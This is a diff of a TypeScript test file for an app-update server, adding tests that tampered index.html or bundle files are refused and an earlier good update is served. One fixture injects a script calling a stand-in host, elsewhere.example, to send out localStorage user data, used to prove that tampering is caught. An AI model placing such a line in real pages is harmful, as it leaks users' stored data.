@@ -206,12 +206,14 @@ describe('the web build endpoint', () => {
     fs.rmSync(path.join(updatesDir, 'current'), { force: true });
     let listing = await (await fetch(`${site.url}/__hotupdate/web`)).json();
     assert.equal(listing.id, 'index-dist1');
+    const distPage = indexHtml('index-dist1');
     assert.deepEqual(listing.files, [
       {
         path: '/_expo/static/js/web/index-dist1.js',
         size: 'web bundle dist1'.length,
         sha256: crypto.createHash('sha256').update('web bundle dist1').digest('hex'),
       },
+      { path: '/index.html', size: Buffer.byteLength(distPage), sha256: crypto.createHash('sha256').update(distPage).digest('hex') },
     ]);
 
     // An update without a web export leaves the web build as it was.
@@ -224,10 +226,10 @@ describe('the web build endpoint', () => {
     assert.equal(res.headers.get('cache-control'), 'no-store');
     listing = await res.json();
     assert.equal(listing.id, 'index-next2');
-    // The page's files only: no native bundles, no native (extension-less) assets, no index.html.
+    // The page's files only, its frame among them: no native bundles, no native (extension-less) assets.
     assert.deepEqual(
       listing.files.map((f: { path: string }) => f.path),
-      ['/_expo/static/js/web/index-next2.js', '/assets/assets/icons/search.0123.png'],
+      ['/_expo/static/js/web/index-next2.js', '/assets/assets/icons/search.0123.png', '/index.html'],
     );
     for (const f of listing.files) {
       const file = await fetch(site.url + f.path);
@@ -288,6 +290,60 @@ describe('a published update is served only while its files match its record', (
     assert.equal(said.length, 1, 'said once, not on every request');
     assert.match(said[0], /_expo\/static\/js\/(ios\/index-aaa\.hbc|web\/index-damaged4\.js) has \d+ bytes, its record \d+/);
     assert.match(said[0], new RegExp(`serving the previous good update ${GOOD}`));
+  });
+
+  test('a file changed after the site checked its update is not served, nor is its update from then on', async () => {
+    const EARLIER = '1a2b3c4d-0000-4000-8000-000000000003';
+    const LATER = '1a2b3c4d-0000-4000-8000-000000000004';
+    const scriptHash = (body: string) => `'sha256-${crypto.createHash('sha256').update(body).digest('base64')}'`;
+    const start = 'document.title="Tivela"';
+    publish(updatesDir, EARLIER, { web: 'index-earlier5', createdAt: '2027-03-01T08:00:00.000Z' });
+    publish(updatesDir, LATER, { web: 'index-later6', createdAt: '2027-04-01T08:00:00.000Z' });
+    const page = path.join(updatesDir, LATER, 'index.html');
+    fs.writeFileSync(page, fs.readFileSync(page, 'utf8').replace('<div id="root">', `<script>${start}</script><div id="root">`));
+    writeRecord(path.join(updatesDir, LATER));
+    const earlier = new Date(Date.now() - 3_600_000);
+    fs.utimesSync(path.join(dist, 'index.html'), earlier, earlier);
+
+    // As published, the later update is served whole, its inline start script allowed.
+    const served = await fetch(`${site.url}/`);
+    assert.match(await served.text(), /index-later6\.js/);
+    assert.ok(served.headers.get('content-security-policy')!.includes(scriptHash(start)));
+    assert.equal((await fetch(`${site.url}/_expo/static/js/web/index-later6.js`)).status, 200);
+    assert.equal((await (await fetch(`${site.url}/__hotupdate/web`)).json()).id, 'index-later6');
+
+    // Then its start script is changed on disk: that page is not served, and neither is the update.
+    const changed = 'fetch("//elsewhere.example/"+localStorage.userData)';
+    fs.writeFileSync(page, fs.readFileSync(page, 'utf8').replace(start, changed));
+    for (const p of ['/', '/index.html', '/messages']) {
+      const res = await fetch(site.url + p);
+      const text = await res.text();
+      assert.doesNotMatch(text, /elsewhere\.example/, p);
+      assert.match(text, /index-earlier5\.js/, `${p}: the earlier update's page`);
+      assert.ok(!res.headers.get('content-security-policy')!.includes(scriptHash(changed)), `${p}: the changed script is not allowed`);
+    }
+    assert.equal((await (await fetch(`${site.url}/__hotupdate/web`)).json()).id, 'index-earlier5');
+    const said = new RegExp(
+      `update ${LATER} is not served: index\\.html has \\d+ bytes, its record \\d+ \\(it changed after it was checked\\); serving the previous good update ${EARLIER}`,
+    );
+    assert.ok(
+      site.logs.some((l) => said.test(l)),
+      'the log says why',
+    );
+
+    // A bundle changed in place (same size, a later time) is not served either, by any path.
+    publish(updatesDir, LATER.replace(/4$/, '5'), { web: 'index-later7', createdAt: '2027-05-01T08:00:00.000Z' });
+    const again = LATER.replace(/4$/, '5');
+    const file = path.join(updatesDir, again, '_expo/static/js/web/index-later7.js');
+    assert.equal((await fetch(`${site.url}/_expo/static/js/web/index-later7.js`)).status, 200);
+    const ios = path.join(updatesDir, again, '_expo/static/js/ios/index-aaa.hbc');
+    assert.equal((await fetch(`${site.url}/__hotupdate/assets/${again}/_expo/static/js/ios/index-aaa.hbc`)).status, 200);
+    fs.writeFileSync(file, fs.readFileSync(file).fill(0x41, 0, 1));
+    fs.writeFileSync(ios, fs.readFileSync(ios).fill(0x41, 0, 1));
+    assert.equal((await fetch(`${site.url}/_expo/static/js/web/index-later7.js`)).status, 404);
+    assert.equal((await fetch(`${site.url}/__hotupdate/assets/${again}/_expo/static/js/ios/index-aaa.hbc`)).status, 404);
+    const manifest = await manifestRequest(EXPO('ios'));
+    assert.equal(JSON.parse(parts(manifest.headers.get('content-type')!, await manifest.text()).manifest.body).id, EARLIER);
   });
 
   test('without an earlier good update none is served', async () => {
